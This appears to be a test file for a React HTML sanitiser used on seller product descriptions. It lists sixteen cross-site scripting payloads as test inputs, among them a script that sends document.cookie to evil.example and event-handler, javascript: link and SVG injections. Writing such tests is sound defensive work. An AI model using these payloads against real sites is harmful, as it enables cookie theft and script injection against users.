// @vitest-environment jsdom
// DOMPurify is not sound over happy-dom (it lets markup through there), so the sanitiser is tried in jsdom.
import { describe, expect, it } from 'vitest';
import { fireEvent, render } from '@testing-library/react';
import { htmlToReact, isHttpsOnHosts, SafeHtml, type SafeHtmlOptions } from './safe_html';

const HOSTS = ['cdn.zanvora.pk', 'img.zanvora.pk'];
const options: SafeHtmlOptions = { allowImage: (src) => isHttpsOnHosts(src, HOSTS) };

function shown(html: string, opts: SafeHtmlOptions = options): HTMLElement {
  const { container } = render(<SafeHtml html={html} options={opts} />);
  return container;
}

/** Everything a rendered description must never hold, whatever the seller wrote. */
function assertInert(root: HTMLElement): void {
  expect(root.querySelectorAll('script, style, iframe, frame, object, embed, form, a, link, meta, svg, video, audio')).toHaveLength(0);
  for (const el of Array.from(root.querySelectorAll('*'))) {
    for (const attr of Array.from(el.attributes)) {
      expect(attr.name.startsWith('on'), `${el.tagName} ${attr.name}`).toBe(false);
      expect(['src', 'alt', 'data-tag'], `${el.tagName} ${attr.name}`).toContain(attr.name);
      expect(attr.value.toLowerCase()).not.toMatch(/javascript:|data:text\/html|vbscript:/);
    }
  }
  for (const img of Array.from(root.querySelectorAll('img'))) {
    expect(img.getAttribute('src') ?? '').toMatch(/^https:\/\/(cdn|img)\.zanvora\.pk\//);
  }
}

describe('seller HTML', () => {
  const hostile: Array<{ name: string; html: string; keeps: string[]; images?: number }> = [
    { name: 'a script tag', html: '<p>Soft cotton</p><script>document.location="https://evil.example/?c="+document.cookie</script>', keeps: ['Soft cotton'] },
    { name: 'a script with odd casing and attributes', html: '<ScRiPt src="https://evil.example/x.js"></ScRiPt><b>Bold</b>', keeps: ['Bold'] },
    { name: 'handlers on a paragraph', html: '<p onclick="fetch(\'https://evil.example\')" onmouseover="alert(1)">Tap for the care guide</p>', keeps: ['Tap for the care guide'] },
    { name: 'an iframe with fallback text', html: '<iframe src="https://ads.example.com/frame">frame text</iframe><li>Item</li>', keeps: ['Item'] },
    { name: 'an image over http', html: '<img src="http://cdn.zanvora.pk/p/care.jpg">', keeps: [], images: 0 },
    { name: 'an https image on another host', html: '<img src="https://evil.example/p.jpg">', keeps: [], images: 0 },
    { name: 'an image whose handler runs on error', html: '<img src="x" onerror="alert(2)">', keeps: [], images: 0 },
    { name: 'an allowed image with a handler', html: '<img src="https://cdn.zanvora.pk/p/suit.jpg" onerror="alert(2)" onload="alert(3)">', keeps: [], images: 1 },
    { name: 'a javascript link', html: '<p><a href="javascript:alert(3)">Size guide</a> <b>Wash</b> cold.</p>', keeps: ['Size guide', 'Wash'] },
    { name: 'an svg with a script', html: '<svg><script>alert(1)</script><circle onload="alert(1)"/></svg><em>After</em>', keeps: ['After'] },
    { name: 'a style block and inline style', html: '<style>body{display:none}</style><div style="background:url(javascript:alert(1))">Styled</div>', keeps: ['Styled'] },
    { name: 'a form with a button', html: '<form action="https://evil.example"><button formaction="javascript:alert(1)">Go</button></form><span>Kept</span>', keeps: ['Kept'] },
    { name: 'a data URL image', html: '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">', keeps: [], images: 0 },
    { name: 'an image with userinfo on the host', html: '<img src="https://evil.example@cdn.zanvora.pk/p.jpg">', keeps: [], images: 0 },
    { name: 'a broken tag that hides a handler', html: '<p>Start<img src=x onerror=alert(1)//</p><p>End</p>', keeps: ['Start'] },
    { name: 'a meta refresh', html: '<meta http-equiv="refresh" content="0;url=https://evil.example"><ul><li>Point</li></ul>', keeps: ['Point'] },
  ];

  it.each(hostile)('renders $name as inert text and allowed images only', ({ html, keeps, images }) => {
    const root = shown(html);
    assertInert(root);
    for (const text of keeps) expect(root.textContent).toContain(text);
    expect(root.textContent).not.toMatch(/alert\(|document\.cookie|evil\.example/);
    if (images !== undefined) expect(root.querySelectorAll('img')).toHaveLength(images);
  });

  it('keeps the formatting it allows: lists, emphasis and paragraphs in order', () => {
    const root = shown('<p>Three-piece lawn.</p><ul><li>Front</li><li>Dupatta</li></ul><strong>Note</strong>');
    expect(Array.from(root.querySelectorAll('li')).map((li) => li.textContent)).toEqual(['Front', 'Dupatta']);
    expect(root.querySelector('strong')?.textContent).toBe('Note');
    expect(root.querySelector('p')?.textContent).toBe('Three-piece lawn.');
  });

  it('hands images and paragraphs to the page when it renders them itself; refused pictures never reach it', () => {
    const seen: string[] = [];
    const paragraphs: string[] = [];
    htmlToReact('<p>  Care <b>guide</b>:  </p><img src="http://cdn.zanvora.pk/a.jpg"><img src="https://cdn.zanvora.pk/b.jpg"><img>', {
      ...options,
      renderImage: (src) => {
        seen.push(src);
        return null;
      },
      renderParagraph: (text) => {
        paragraphs.push(text);
        return null;
      },
    });
    expect(seen).toEqual(['https://cdn.zanvora.pk/b.jpg', '']);
    expect(paragraphs).toEqual(['Care guide:']);
  });

  it('shows no image at all without an image rule', () => {
    expect(shown('<img src="https://cdn.zanvora.pk/b.jpg">', {}).querySelectorAll('img')).toHaveLength(0);
  });

  it('with link taps, a link is words that hand over their address and never navigate', () => {
    const taps: string[] = [];
    const root = shown(
      '<p>Read our <a href="https://zanvora.pk/privacy-policy" target="_top" onclick="alert(1)">privacy policy</a> or <a href="javascript:alert(2)">this</a>.</p><script>alert(3)</script>',
      { onLinkTap: (href) => taps.push(href) },
    );
    expect(root.querySelectorAll('a, script')).toHaveLength(0);
    const links = Array.from(root.querySelectorAll('[role="link"]'));
    expect(links.map((l) => l.textContent)).toEqual(['privacy policy', 'this']);
    for (const link of links) {
      expect(Array.from(link.attributes).map((a) => a.name).sort()).toEqual(['role', 'style', 'tabindex']);
      fireEvent.click(link);
    }
    expect(taps).toEqual(['https://zanvora.pk/privacy-policy', '']);
    expect(root.textContent).not.toMatch(/alert\(/);
  });
});
